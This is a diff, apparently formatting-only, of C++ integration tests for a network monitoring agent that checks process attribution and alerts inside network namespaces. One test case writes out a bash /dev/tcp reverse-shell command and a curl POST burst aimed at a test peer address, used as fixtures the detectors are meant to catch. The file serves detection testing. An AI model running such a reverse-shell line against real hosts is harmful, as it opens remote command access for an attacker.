@@ -55,7 +55,8 @@ struct AgentAndPeer {
             return test::run_program(args) == 0;
         };
         ok = ip({"netns", "add", agent}) && ip({"netns", "add", peer}) &&
-             ip({"link", "add", "owX" + id, "netns", agent, "type", "veth", "peer", "name", "owY" + id, "netns", peer}) &&
+             ip({"link", "add", "owX" + id, "netns", agent, "type", "veth", "peer", "name", "owY" + id, "netns",
+                 peer}) &&
              ip({"-n", agent, "addr", "add", std::string(kAgentAddress) + "/24", "dev", "owX" + id}) &&
              ip({"-n", peer, "addr", "add", std::string(kPeerAddress) + "/24", "dev", "owY" + id}) &&
              ip({"-n", agent, "link", "set", "owX" + id, "up"}) && ip({"-n", peer, "link", "set", "owY" + id, "up"}) &&
@@ -141,9 +142,12 @@ std::vector<std::vector<std::string>> query(const std::filesystem::path& db_path
         std::vector<std::string> row;
         for (std::size_t i = 0; i < r.size(); ++i) {
             const auto& v = r[i];
-            if (auto t = v.as_text()) row.push_back(*t);
-            else if (auto n = v.as_int()) row.push_back(std::to_string(*n));
-            else row.emplace_back();
+            if (auto t = v.as_text())
+                row.push_back(*t);
+            else if (auto n = v.as_int())
+                row.push_back(std::to_string(*n));
+            else
+                row.emplace_back();
         }
         out.push_back(std::move(row));
     }
@@ -202,8 +206,10 @@ std::string dns_query_printf(const std::string& name) {
 }
 
 bool needs_root(std::string& why) {
-    if (::geteuid() != 0) why = "needs root (network namespaces, capture)";
-    else if (::access("/usr/bin/ip", X_OK) != 0 || ::access("/usr/bin/unshare", X_OK) != 0) why = "needs ip and unshare";
+    if (::geteuid() != 0)
+        why = "needs root (network namespaces, capture)";
+    else if (::access("/usr/bin/ip", X_OK) != 0 || ::access("/usr/bin/unshare", X_OK) != 0)
+        why = "needs ip and unshare";
     return why.empty();
 }
 
@@ -218,7 +224,8 @@ TEST(OwnersAgent, FirstScanAfterStartIsAlertedWhileDownloadsStillWait) {
     const auto resolv = dir.path() / "resolv.conf";
     std::ofstream(resolv) << "nameserver 192.0.2.53\n";  // routed to the peer, which drops it
     test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent, resolv});
-    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s)) << agent.stdout_text() << agent.stderr_text();
+    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
+        << agent.stdout_text() << agent.stderr_text();
     std::this_thread::sleep_for(1s);
     ASSERT_TRUE(test::run_in_named_netns(net.peer, [] {
         asio::io_context io;
@@ -264,7 +271,8 @@ TEST(OwnersAgent, NewProcessesAreNamedAndTheirDetectorsFire) {
     ASSERT_TRUE(shell_peer.ok() && web_peer.ok());
     test::AgentProcess agent(
         {dir.path(), {{"NO_COLOR", "1"}, {"CORVANTIDE_GEOIP_DIR", geoip.string()}}, true, net.agent});
-    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s)) << agent.stdout_text() << agent.stderr_text();
+    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
+        << agent.stdout_text() << agent.stderr_text();
     // Every packet reaches the sampled detectors (the POST burst among them).
     ASSERT_TRUE(set_analysis_level(net.agent, "high"));
     // The process monitor has met everything that runs so far.
@@ -280,15 +288,19 @@ TEST(OwnersAgent, NewProcessesAreNamedAndTheirDetectorsFire) {
         // last external command, and the socket would belong to that program).
         {"reverse shell", quoted + " -c 'exec 3<>/dev/tcp/198.18.0.2/6666; echo id >&3; read -t 3 -u 3 x; true'"},
         // 24 POSTs, each by a new curl that waits a second for its answer.
-        {"POST burst", "for i in $(seq 24); do curl -s -o /dev/null --max-time 10 -d x http://198.18.0.2:8080/ & "
-                       "done; wait"},
+        {"POST burst",
+         "for i in $(seq 24); do curl -s -o /dev/null --max-time 10 -d x http://198.18.0.2:8080/ & "
+         "done; wait"},
         // A DNS query by a new program named like a shell, which waits a moment for an answer
         // that never comes.
-        {"DNS by a shell", "'" + resolver.string() + "' -c \"import socket\n"
-                           "s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)\n"
-                           "s.settimeout(2)\n"
-                           "s.sendto(b'" + dns_query_printf("fresh-owner-test.example") + "', ('198.18.0.2', 53))\n"
-                           "try:\n    s.recv(512)\nexcept OSError:\n    pass\n\""},
+        {"DNS by a shell", "'" + resolver.string() +
+                               "' -c \"import socket\n"
+                               "s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)\n"
+                               "s.settimeout(2)\n"
+                               "s.sendto(b'" +
+                               dns_query_printf("fresh-owner-test.example") +
+                               "', ('198.18.0.2', 53))\n"
+                               "try:\n    s.recv(512)\nexcept OSError:\n    pass\n\""},
     };
     for (const Case& c : cases) EXPECT_EQ(run_in(net.agent, c.command), 0) << c.what;
 
@@ -307,8 +319,9 @@ TEST(OwnersAgent, NewProcessesAreNamedAndTheirDetectorsFire) {
     const auto http_alerts = alerts("http_anomaly");
     ASSERT_FALSE(http_alerts.empty()) << "no POST-burst alert\n" << agent.stdout_text();
     EXPECT_EQ(http_alerts.front()[0], "curl");
-    const auto flows = query(db, "SELECT process_name, COUNT(*) FROM connections WHERE dst_port = 8080 OR src_port = 8080 "
-                                 "GROUP BY process_name");
+    const auto flows = query(db,
+                             "SELECT process_name, COUNT(*) FROM connections WHERE dst_port = 8080 OR src_port = 8080 "
+                             "GROUP BY process_name");
     ASSERT_EQ(flows.size(), 1u) << "flows of the curls are named after several owners";
     EXPECT_EQ(flows.front()[0], "curl");
     EXPECT_GE(std::stoi(flows.front()[1]), 24);
@@ -339,21 +352,25 @@ TEST(OwnersAgent, AReusedLocalPortIsNotNamedAfterItsFormerOwner) {
     PeerListener peer_b(net.peer, 9101, 3000ms, "");
     ASSERT_TRUE(peer_a.ok() && peer_b.ok());
     test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent});
-    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s)) << agent.stdout_text() << agent.stderr_text();
+    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
+        << agent.stdout_text() << agent.stderr_text();
     std::this_thread::sleep_for(2s);
 
     // From local port 45000, alive past the next reading of the tables, closed by a reset (no
     // time-wait holds the port).
     const auto client = [&](const std::filesystem::path& program, int peer_port) {
-        return run_in(net.agent, "'" + program.string() + "' -c \"import socket, struct, time\n"
-                                 "s = socket.socket()\n"
-                                 "s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)\n"
-                                 "s.bind(('198.18.0.1', 45000))\n"
-                                 "s.connect(('198.18.0.2', " + std::to_string(peer_port) + "))\n"
-                                 "s.sendall(b'x')\n"
-                                 "time.sleep(1.5)\n"
-                                 "s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack('ii', 1, 0))\n"
-                                 "s.close()\n\"");
+        return run_in(net.agent, "'" + program.string() +
+                                     "' -c \"import socket, struct, time\n"
+                                     "s = socket.socket()\n"
+                                     "s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)\n"
+                                     "s.bind(('198.18.0.1', 45000))\n"
+                                     "s.connect(('198.18.0.2', " +
+                                     std::to_string(peer_port) +
+                                     "))\n"
+                                     "s.sendall(b'x')\n"
+                                     "time.sleep(1.5)\n"
+                                     "s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack('ii', 1, 0))\n"
+                                     "s.close()\n\"");
     };
     ASSERT_EQ(client(first, 9100), 0);
     // A frame the port map does not know makes it read the tables again, without the first program.
